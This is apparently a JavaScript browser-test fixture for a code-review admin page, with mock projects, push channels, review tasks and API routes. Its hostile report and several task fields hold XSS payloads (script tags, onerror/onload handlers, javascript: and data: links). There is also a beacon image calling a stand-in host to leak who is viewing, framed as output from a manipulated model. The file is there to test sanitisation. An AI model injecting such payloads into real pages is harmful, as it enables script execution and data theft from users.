// Sample code review data and the administration routes of its pages, for the browser tests only.
// One task's report carries hostile Markdown, as a steered model could write it.
const NOW = Date.now()

export const HOSTILE_REPORT = [
  '# 评审结论',
  '',
  '<script>window.__xss = 1; alert(1)</script>',
  '',
  '<img src=x onerror="window.__xss = 2; alert(2)">',
  '',
  '| 问题 | 链接 |',
  '|---|---|',
  '| <svg onload=alert(3)> | [点我](javascript:alert(4)) |',
  '| 数据 | [x](data:text/html,<script>alert(5)</script>) |',
  '',
  '![beacon](https://evil.test/p.png?who=admin)',
  '',
  '- 列表项 [文档](https://example.com/doc)',
].join('\n')

export function codeReviewFixture() {
  const projects = [
    {
      id: '7001', name: '支付服务', provider: 'github', repositoryUrl: 'https://github.com/acme/pay.git', defaultBranch: 'main', webhookKey: 'k'.repeat(24),
      accessTokenId: '601', model: 'gpt-4o', reviewPrompt: '', branchPattern: 'main', ignorePatterns: '', pushEnabled: true, pullRequestEnabled: true, status: 1, remark: '',
      pushChannels: [{ id: '7101', projectId: '7001', type: 'dingtalk_robot', name: '钉钉群', enabled: true, config: { webhookUrl: '', secret: '' }, secretConfigured: true }],
    },
    { id: '7002', name: '运行中的项目', provider: 'gitlab', repositoryUrl: 'https://gitlab.example.com/a/b.git', defaultBranch: 'main', accessTokenId: '601', model: 'gpt-4o', reviewPrompt: '', branchPattern: '', ignorePatterns: '', pushEnabled: true, pullRequestEnabled: false, status: 1, remark: '' },
  ]
  // The unmasked values of the channel editor.
  const channels = { '7001': [{ id: '7101', projectId: '7001', type: 'dingtalk_robot', name: '钉钉群', enabled: true, config: { webhookUrl: 'https://oapi.dingtalk.com/robot/send?access_token=abc', secret: 'SECxyz' }, secretConfigured: true }] }
  const base = { eventKey: 'e', repositoryName: 'acme/pay', ref: 'refs/heads/main', baseSha: '0'.repeat(40), author: 'dev', attempt: 1, changedFiles: 3, additions: 20, deletions: 4, diffTruncated: false, errorMessage: '', startedAt: NOW - 60000, finishedAt: NOW - 30000, createdAt: NOW - 90000 }
  const tasks = [
    {
      ...base, id: '7201', projectId: '7001', eventType: 'pull_request', provider: 'github', repositoryUrl: 'javascript:alert(6)', headSha: 'a'.repeat(40), title: '<img src=x onerror=alert(7)> 修复支付回调',
      status: 'succeeded', riskLevel: 'high', summary: '<b onmouseover=alert(8)>摘要</b>', report: HOSTILE_REPORT, diffTruncated: true,
      findings: JSON.stringify([{ severity: 'high', file: 'pay.go', line: 12, category: 'security', title: '<img src=x onerror=alert(9)>', description: '未校验签名', suggestion: '校验签名' }]),
    },
    { ...base, id: '7202', projectId: '7002', eventType: 'pull_request', provider: 'gitlab', repositoryUrl: 'https://gitlab.example.com/a/b.git', headSha: 'b'.repeat(40), title: 'MR 标题', status: 'failed', riskLevel: '', summary: '', report: '', findings: 'not json', errorMessage: '无法解析仓库地址' },
  ]
  return { projects, channels, tasks, saved: [] }
}

const ok = (data) => ({ code: '1', data, msg: '操作成功' })
const fail = (msg) => ({ code: '0', data: null, msg })
const mask = (c) => ({ ...c, config: Object.fromEntries(Object.entries(c.config).map(([k, v]) => [k, /secret|token/i.test(k) || k === 'webhookUrl' ? '' : v])) })

export function codeReviewRoute(db, route, body, url) {
  const id = url.searchParams.get('id')
  switch (route) {
    case 'ai-applications/code-review/project/page':
      return ok({ total: db.projects.length, page: body.page || 1, pageSize: body.pageSize || 10, records: db.projects })
    case 'ai-applications/code-review/project/save': {
      db.saved.push(body)
      if (body.id) return ok({ project: { ...db.projects.find((p) => p.id === body.id), ...body }, webhookUrl: `http://127.0.0.1/v1/apps/code-review/webhook/${'k'.repeat(24)}` })
      const p = { ...body, id: String(7000 + db.projects.length + 1), webhookKey: 'n'.repeat(24) }
      delete p.webhookSecret
      delete p.repositoryToken
      db.projects.push(p)
      return ok({ project: p, webhookUrl: `http://127.0.0.1/v1/apps/code-review/webhook/${p.webhookKey}`, webhookSecret: 's'.repeat(43) })
    }
    case 'ai-applications/code-review/project/delete':
      if (body.ids?.includes('7002')) return fail('项目存在执行中任务，暂不能删除')
      db.projects = db.projects.filter((p) => !body.ids?.includes(p.id))
      return ok(true)
    case 'ai-applications/code-review/project/push-channels':
      if (id) return ok(db.channels[id] ?? [])
      db.channels[body.projectId] = body.channels.map((c, i) => ({ ...c, id: String(7300 + i), projectId: body.projectId }))
      return ok({ channels: db.channels[body.projectId].map(mask) })
    case 'ai-applications/code-review/project/push-channels/test':
      return body.channel?.config?.webhookUrl ? ok(true) : fail('WebHook 地址不能为空')
    case 'ai-applications/code-review/task/page': {
      const rows = db.tasks.filter((t) => (!body.status || t.status === body.status) && (!body.projectId || t.projectId === body.projectId))
      return ok({ total: rows.length, page: body.page || 1, pageSize: body.pageSize || 20, records: rows })
    }
    case 'ai-applications/code-review/task/get':
      return ok(db.tasks.find((t) => t.id === id) ?? null)
    case 'ai-applications/code-review/task/retry': {
      const t = db.tasks.find((x) => x.id === body.id)
      if (!t || !['failed', 'ignored'].includes(t.status)) return fail('只有失败或已忽略的任务可以重试')
      t.status = 'queued'
      return ok(true)
    }
    default:
      return null
  }
}
